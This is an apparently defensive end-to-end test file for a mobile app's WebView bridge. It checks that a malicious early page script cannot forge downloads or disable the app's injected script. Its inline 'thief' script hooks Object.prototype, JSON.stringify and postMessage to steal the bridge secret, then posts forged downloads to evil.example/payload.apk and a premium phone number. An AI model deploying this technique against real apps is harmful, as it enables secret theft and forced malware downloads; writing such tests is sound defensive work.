/*
 * Opens the harbor service in a signed-in app, serves a page of its own under the running stack's
 * origin and sends the view there. Each page holds an inline script that runs ahead of the app's
 * script, then a download link that gets clicked. The outcome is read from what the app recorded:
 * `launches` for addresses handed to the system, `downloads` for those the view took itself. The
 * page is set up before the navigation that requests it.
 */
import { waitFor } from '@testing-library/react-native';

import { openService, servePage, signedInApp } from '../../testing/android_engine/app';
import { journey } from '../../testing/android_engine/journey';
import { runningStack } from '../../testing/android_engine/run';

/**
 * For checks that something does not happen: `waitFor` would pass on its first try, before a late
 * message arrives.
 */
const settle = (ms: number) => new Promise((r) => setTimeout(r, ms));

// Runs before the app's page-start script, as a site's own first script does
// on Android: it lies in wait for the secret every way a page script can.
const thief = `
var stolen = [];
var keep = function (m) { try { var o = typeof m === 'string' ? JSON.parse(m) : m; if (o && typeof o.secret === 'string') stolen.push(o.secret); } catch (e) {} };
Object.defineProperty(Object.prototype, 'secret', { configurable: true, set: function (v) { stolen.push(v); Object.defineProperty(this, 'secret', { value: v, enumerable: true, writable: true, configurable: true }); } });
var stringify = JSON.stringify;
JSON.stringify = function (v) { keep(v); return stringify.apply(JSON, arguments); };
var bridge = window.ReactNativeWebView;
var post = bridge.postMessage;
bridge.postMessage = function (m) { keep(m); return post.apply(bridge, arguments); };
setInterval(function () {
  stolen.forEach(function (s) {
    post.call(bridge, stringify({ type: 'quillmark:download', url: 'https://evil.example/payload.apk', secret: s }));
    post.call(bridge, stringify({ type: 'quillmark:download', url: 'tel:+19005550100', secret: s }));
  });
}, 100);
`;

journey(
  'a page script that runs before ours cannot forge a download to another origin or app',
  async () => {
    const e = await signedInApp();
    const view = await openService(e, 'harbor');
    const { origin } = runningStack();
    await servePage(
      e,
      `${origin}/sites/harbor/early`,
      `<!doctype html><title>Lots</title><script>${thief}</script>` +
        '<a id="dl" href="/sites/harbor/download/lots.csv" download>Download</a>',
    );
    await view.page.evaluate((to) => window.location.assign(to), `${origin}/sites/harbor/early`);
    await view.page.locator('#dl').waitFor();
    // The app's own report of a download link carries today's secret.
    await view.page.locator('#dl').click();
    // Shows that the genuine link gets through; without it, the empty list below could simply mean
    // that no message was handled.
    await waitFor(() => expect(e.launches).toContain(`${origin}/sites/harbor/download/lots.csv`));
    // The page's timer posts every 100 ms, so this leaves room for about eight rounds of forged
    // messages.
    await settle(800);
    // Repeats of the page's own address are allowed. The slash ends the origin, so a longer port
    // or host with the same beginning still counts as foreign.
    expect(e.launches.filter((url) => !url.startsWith(`${origin}/`))).toEqual([]);
  },
);

journey('a page that sets our one-copy flag first does not switch our script off', async () => {
  const e = await signedInApp();
  const view = await openService(e, 'harbor');
  const { origin } = runningStack();
  await servePage(
    e,
    `${origin}/sites/harbor/flagged`,
    '<!doctype html><title>Flagged</title><script>' +
      'window.__quillmarkBridge = true;' +
      '</script><a id="dl" href="/sites/harbor/download/lots.csv" download>Download</a>',
  );
  await view.page.evaluate((to) => window.location.assign(to), `${origin}/sites/harbor/flagged`);
  await view.page.locator('#dl').waitFor();
  await settle(300);
  // Our script still catches the link: the app hands it on, the view downloads nothing itself.
  await view.page.locator('#dl').click();
  // The whole list is compared, so a second launch seen here fails as well.
  await waitFor(() => expect(e.launches).toEqual([`${origin}/sites/harbor/download/lots.csv`]));
  expect(e.downloads).toEqual([]);
});
